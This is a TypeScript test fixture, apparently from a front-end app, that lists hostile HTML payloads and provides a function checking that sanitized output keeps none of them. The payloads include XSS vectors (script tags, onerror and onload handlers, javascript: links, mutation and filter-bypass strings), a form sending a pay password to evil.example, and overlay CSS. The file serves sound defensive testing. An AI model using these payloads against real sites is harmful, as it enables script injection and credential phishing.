/**
 * Hostile markup as a tampered service (or a careless editor) could send it, and the check
 * that what a screen drew from it is harmless.
 */
export const HOSTILE_PAYLOADS: ReadonlyArray<readonly [string, string]> = [
  ['a script tag', '<p>通知</p><script>window.__hostile = 1</script>'],
  ['an event handler', '<img src="x" onerror="window.__hostile = 1">'],
  ['a handler in mixed case', '<IMG SRC=x OnErRoR=window.__hostile=1>'],
  ['an SVG that runs code on load', '<svg onload="window.__hostile = 1"><circle r="5"></circle></svg>'],
  ['an SVG with a script', '<svg><script>window.__hostile = 1</script></svg>'],
  ['a javascript: link', '<a href="javascript:window.__hostile=1">点我</a>'],
  ['a javascript: link hidden by spaces and entities', '<a href=" &#106;avascript:window.__hostile=1">点我</a>'],
  ['a data:text/html link', '<a href="data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;">点我</a>'],
  ['an embedded page', '<iframe src="https://evil.example/" srcdoc="<script>parent.__hostile=1</script>"></iframe>'],
  [
    'a form asking for the pay password',
    '<form action="https://evil.example/"><input name="payPassword" placeholder="支付密码"><button>提交</button></form>',
  ],
  ['CSS that covers the screen', '<div style="position:fixed;inset:0;z-index:99999;background:red">覆盖</div>'],
  [
    'absolute placing over the page',
    '<div style="position:absolute;top:-200px;left:0;width:100vw;height:100vh">覆盖</div>',
  ],
  ['a style sheet', '<style>body{display:none}</style><p>正文</p>'],
  ['a refresh to elsewhere', '<meta http-equiv="refresh" content="0;url=https://evil.example/">'],
  ['an object', '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">'],
  ['a broken-up script tag', '<<script>script>window.__hostile=1<</script>/script>'],
  ['a parser mutation', '<math><mtext><table><mglyph><style><img src=x onerror=window.__hostile=1>'],
]

const FORBIDDEN_ELEMENTS =
  'script, iframe, frame, form, input, button, textarea, object, embed, style, meta, base, link'
/**
 * Attributes whose value is checked for a scheme that runs code; an ordinary https address in them
 * is not reported.
 */
const ADDRESS_ATTRIBUTES = ['href', 'src', 'action', 'formaction', 'xlink:href', 'srcdoc']
const OUT_OF_BOX = new Set(['fixed', 'absolute', 'sticky'])

/** Everything harmful left inside `root` (whose own controls, named in `own`, are not counted). */
export function hostileLeftovers(root: Element, own: string[] = []): string[] {
  const found: string[] = []
  for (const element of Array.from(root.querySelectorAll('*'))) {
    if (own.some((selector) => element.closest(selector))) continue
    if (element.matches(FORBIDDEN_ELEMENTS)) found.push(`<${element.tagName.toLowerCase()}>`)
    for (const attribute of Array.from(element.attributes)) {
      if (attribute.name.toLowerCase().startsWith('on'))
        found.push(`${attribute.name} on <${element.tagName.toLowerCase()}>`)
      if (ADDRESS_ATTRIBUTES.includes(attribute.name.toLowerCase())) {
        // browsers skip spaces and control characters in a scheme
        const address = Array.from(attribute.value)
          .filter((letter) => letter.charCodeAt(0) > 32)
          .join('')
          .toLowerCase()
        if (/^(javascript|vbscript|data:text\/html)/.test(address) || attribute.name === 'srcdoc')
          found.push(`${attribute.name}="${attribute.value}"`)
      }
    }
    const position = (element as HTMLElement).style?.position
    if (position && OUT_OF_BOX.has(position)) found.push(`position: ${position}`)
  }
  if ((window as unknown as { __hostile?: unknown }).__hostile !== undefined) found.push('a script ran')
  return found
}
